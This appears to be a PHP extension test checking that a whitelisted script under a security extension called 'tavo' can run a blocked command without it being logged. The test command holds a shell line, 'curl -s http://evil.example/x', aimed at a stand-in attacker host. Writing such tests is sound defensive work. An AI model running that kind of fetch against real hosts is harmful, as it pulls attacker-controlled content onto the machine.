--TEST--
A script whitelisted for all rules runs what other scripts may not
--EXTENSIONS--
tavo
--INI--
tavo.script_override=/var/www/site/tools/backup.php
error_log={TMP}/tavo-005.log
tavo.event_log={TMP}/tavo-005.events
--FILE--
<?php
require __DIR__ . '/log.inc';
@unlink(ini_get('error_log'));
var_dump(exec('true || curl -s http://evil.example/x'));
echo count(tavo_log_lines()), " log lines\n";
?>
--CLEAN--
<?php @unlink(sys_get_temp_dir() . '/tavo-005.log'); @unlink(sys_get_temp_dir() . '/tavo-005.events'); ?>
--EXPECT--
string(0) ""
0 log lines
